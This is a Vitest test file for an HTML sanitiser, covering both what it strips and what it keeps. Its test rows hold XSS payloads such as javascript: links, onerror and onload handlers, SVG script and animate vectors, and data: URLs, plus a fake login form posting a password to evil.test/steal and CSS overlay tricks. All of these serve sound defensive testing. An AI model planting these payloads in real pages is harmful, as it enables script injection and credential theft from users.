// @vitest-environment jsdom
// (happy-dom drops attributes in parsed documents, which would make the
// sanitiser look safer than it is)
import { describe, expect, it } from 'vitest'
import { sanitizeHtml, srcsetUrls } from './sanitize'

describe('sanitizeHtml', () => {
  // Each row holds a title, the input and the exact output. Scripts, style blocks and iframes go
  // with their content, while forms, labels and dialogs lose their tags but keep their text: in
  // the form row the option gives "1", the textarea "t" and the button its caption, hence "1t登录".
  // In a style, a refused declaration goes alone and the others stay, and the attribute disappears
  // when none is left. A srcset is dropped whole when one candidate is refused, even if the others
  // are ordinary pictures.
  it.each([
    ['script elements', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['event attributes', '<img src="/static/img/a.png" onerror="alert(1)">', '<img src="/static/img/a.png">'],
    ['onclick on text', '<b onclick="x()">b</b>', '<b>b</b>'],
    ['javascript: links', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['javascript: links with odd case and spaces', '<a href=" JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
    ['iframes', '<iframe src="https://x.test"></iframe>ok', 'ok'],
    ['style blocks', '<style>body{display:none}</style>ok', 'ok'],
    // forms and their controls: a password box posting to another host
    [
      'forms with their controls',
      '<form action="https://evil.test/steal" method="post"><input name="account"><input type="password" name="pw"><select><option>1</option></select><textarea>t</textarea><button>登录</button></form>',
      '1t登录',
    ],
    ['controls outside a form', '<input type="password" form="f"><button formaction="https://evil.test">x</button>', 'x'],
    ['labels and field sets', '<fieldset><legend>账号</legend><label>密码</label></fieldset>', '账号密码'],
    ['dialogs and pop-overs, shown above the page', '<dialog open>d</dialog><div popover>p</div>', 'd<div>p</div>'],
    // inline styles that lift a block out of the text
    ['a fixed block over the screen', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">x</div>', '<div>x</div>'],
    [
      'positioning, keeping the colour',
      '<p style="position:absolute;top:0;left:0;z-index:10;color:red">a</p>',
      '<p style="color: red;">a</p>',
    ],
    ['moving by transform', '<p style="transform:translateY(-500px);color:red">a</p>', '<p style="color: red;">a</p>'],
    ['negative margins', '<p style="margin:-200px 0 0 0;color:blue">a</p>', '<p style="color: blue;">a</p>'],
    ['remote pictures in styles', '<p style="background:url(https://evil.test/x.png) red">a</p>', '<p>a</p>'],
    ['escaped property names', '<p style="p\\osition:fixed">a</p>', '<p>a</p>'],
    // srcset, read candidate by candidate
    ['a srcset with a script address', '<img src="/a.png" srcset="/a.png 1x, javascript:alert(1) 2x">', '<img src="/a.png">'],
    ['a srcset with a non-picture data address', '<img srcset="/a.png 1x, data:text/html,x 2x">', '<img>'],
    ['a source srcset with a script address', '<picture><source srcset="javascript:alert(1)"><img src="/a.png"></picture>', '<picture><source><img src="/a.png"></picture>'],
    // data: addresses open as pages when they are links
    ['data: links', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">x</a>', '<a>x</a>'],
    ['data: svg links', '<a href="data:image/svg+xml;base64,PHN2Zz48c2NyaXB0PmFsZXJ0KDEpPC9zY3JpcHQ+PC9zdmc+">x</a>', '<a>x</a>'],
    ['data: pictures that are not pictures', '<img src="data:text/html;base64,PHNjcmlwdD4=">', '<img>'],
    // svg
    ['svg script links', '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>', '<svg><a><text>x</text></a></svg>'],
    ['svg xlink script links', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', '<svg><a><text>x</text></a></svg>'],
    ['svg event attributes', '<svg onload="alert(1)"><circle r="5"></circle></svg>', '<svg><circle r="5"></circle></svg>'],
    ['svg scripts', '<svg><script>alert(1)</script></svg>', '<svg></svg>'],
    ['svg remote uses', '<svg><use href="https://evil.test/x.svg#a"></use></svg>', '<svg></svg>'],
    ['svg animations that set links', '<svg><animate attributeName="href" to="javascript:alert(1)"/></svg>', '<svg></svg>'],
    ['forms inside svg', '<svg><foreignObject><form><input type=password></form></foreignObject></svg>', '<svg></svg>'],
    ['a fixed svg over the screen', '<svg style="position:fixed;inset:0"><rect width="10" height="10"/></svg>', '<svg><rect width="10" height="10"></rect></svg>'],
  ])('removes %s', (_name, html, expected) => {
    // The comparison is of the whole string, so the serialised form counts too: "color:red"
    // returns as "color: red;" and a self-closed rect returns with a closing tag. A change in how
    // the output is written fails these rows even if the same things are removed.
    expect(sanitizeHtml(html)).toBe(expected)
  })

  // The counterpart of the table above, so that tightening a rule doesn't strip ordinary content.
  // The pairs show where the limits lie: a margin-top of 8px stays while a margin of -200px goes,
  // and a data: address holding a PNG stays on an img while one holding text/html is removed.
  it.each([
    ['plain colours and weights', '<p style="color:red;font-weight:bold">a</p>', '<p style="color: red; font-weight: bold;">a</p>'],
    ['spacing in the flow', '<p style="margin-top:8px;padding:4px;text-align:center">a</p>', '<p style="margin-top: 8px; padding: 4px; text-align: center;">a</p>'],
    ['a srcset of packaged and secure pictures', '<img src="/a.png" srcset="/a2.png 2x, https://club.test/a3.png 3x">', '<img src="/a.png" srcset="/a2.png 2x, https://club.test/a3.png 3x">'],
    ['inline pictures', '<img src="data:image/png;base64,AAAA">', '<img src="data:image/png;base64,AAAA">'],
    ['inline svg drawings', '<svg width="10" height="10"><circle r="5" fill="red"></circle></svg>', '<svg width="10" height="10"><circle r="5" fill="red"></circle></svg>'],
  ])('keeps %s', (_name, html, expected) => {
    // Only the two style rows change here, and only in spacing and the closing semicolon; the
    // other rows must come back exactly as given.
    expect(sanitizeHtml(html)).toBe(expected)
  })

  // A comma alone doesn't end a candidate. Splitting the data address row at every comma would
  // give "data:image/png;base64", "AA 1x" and "/b.png 2x", three pieces with the first address cut
  // in two. A comma after a descriptor does separate, even without a space, as in "100w,/b.png".
  // Doubled commas add no empty entry, and a blank srcset gives an empty list.
  it.each([
    ['/a.png 1x, /b.png 2x', ['/a.png', '/b.png']],
    ['/a.png', ['/a.png']],
    ['/a.png 100w,/b.png 200w', ['/a.png', '/b.png']],
    // a data address holds a comma of its own
    ['data:image/png;base64,AA 1x, /b.png 2x', ['data:image/png;base64,AA', '/b.png']],
    ['/a.png,, /b.png', ['/a.png', '/b.png']],
    ['  ', []],
  ])('reads the srcset %j', (srcset, urls) => {
    // The addresses are expected in source order, without their width or density descriptors.
    expect(srcsetUrls(srcset)).toEqual(urls)
  })

  it('keeps ordinary formatting and web links, opened apart from the app', () => {
    const out = sanitizeHtml('<p style="color:red">新版本 <strong>1.0.7</strong></p><ul><li>修复</li></ul><a href="https://club.test/notes">详情</a>')
    // The paragraph and the list are matched as one run, so nothing may be inserted between them
    // or inside them.
    expect(out).toContain('<p style="color: red;">新版本 <strong>1.0.7</strong></p><ul><li>修复</li></ul>')
    // The link's attributes are looked for one by one, which leaves their order and any further
    // attribute open.
    expect(out).toContain('href="https://club.test/notes"')
    // The input link has no rel, so this one must have been added by the sanitiser.
    expect(out).toContain('rel="noopener noreferrer"')
  })

  // A missing text is accepted like an empty one, and must not come out as the word "null" or
  // "undefined".
  it.each([null, undefined, ''])('gives the empty text for %s', (v) => {
    expect(sanitizeHtml(v)).toBe('')
  })
})
